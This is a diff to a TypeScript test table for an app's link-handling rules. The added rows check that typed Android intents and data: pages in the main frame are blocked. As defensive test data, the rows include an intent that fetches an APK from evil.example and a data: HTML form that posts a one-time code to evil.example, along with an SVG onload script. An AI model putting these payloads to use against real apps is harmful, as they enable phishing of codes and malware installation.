@@ -43,6 +43,8 @@ const intentData = (scheme: string) => blocked(`intent data of the ${scheme}: sc
 const malformed = (why: string) => blocked(`a malformed intent (${why})`);
 const notGiven = (scheme: string) => blocked('a scheme no app is given', scheme);
 const ownScheme = blocked("the app's own scheme", 'lumarest');
+const typeRefused = blocked('an intent type not on the list');
+const dataPage = blocked('a data: page in the main frame', 'data');
 
 const WEB_FALLBACK = 'S.browser_fallback_url=https%3A%2F%2Fexample.com%2Fapp';
 
@@ -129,6 +131,36 @@ const HOSTILE_LINKS: { rule: string; frame: 'main' | 'sub'; rows: [url: string, 
     ],
   },
   {
+    rule: 'intent types: none is listed, so a typed intent starts nothing; its web fallback opens',
+    frame: 'main',
+    rows: [
+      [
+        'intent://evil.example/secret.apk#Intent;scheme=https;type=application/vnd.android.package-archive;end',
+        typeRefused,
+      ],
+      [
+        `intent://evil.example/secret.apk#Intent;scheme=https;type=application/vnd.android.package-archive;${WEB_FALLBACK};end`,
+        launches('https://example.com/app'),
+      ],
+      ['intent://partner.example/secret#Intent;scheme=https;type=text/html;end', typeRefused],
+      ['intent:+911234567890#Intent;scheme=tel;type=vnd.android.cursor.item/phone;end', typeRefused],
+      ['intent://x/secret#Intent;scheme=https;type=;end', typeRefused],
+      // The selector's type is dropped with the selector.
+      ['intent://x#Intent;scheme=https;SEL;type=application/vnd.android.package-archive;end', starts('https://x')],
+    ],
+  },
+  {
+    rule: 'pages of the main frame: no data: page; about:blank and javascript: as before',
+    frame: 'main',
+    rows: [
+      ['data:text/html,<form action=https://evil.example/secret><input name=otp></form>', dataPage],
+      ['DATA:text/html;base64,c2VjcmV0', dataPage],
+      ['Data:image/svg+xml,<svg onload=alert(secret)>', dataPage],
+      ['about:blank', navigates],
+      ['javascript:void(0)', navigates],
+    ],
+  },
+  {
     rule: 'malformed intents start nothing, not even their fallback',
     frame: 'main',
     rows: [
@@ -181,6 +213,7 @@ const HOSTILE_LINKS: { rule: string; frame: 'main' | 'sub'; rows: [url: string, 
       ['https://www.google.com/maps/embed?pb=x', navigates],
       ['about:blank', navigates],
       ['blob:https://access.lumarest.com/1f0c', navigates],
+      ['data:text/html,<p>partner offer</p>', navigates],
       ['tel:+911234567890', subFrame('tel')],
       ['mailto:secret@evil.example', subFrame('mailto')],
       ['geo:0,0?q=secret', subFrame('geo')],
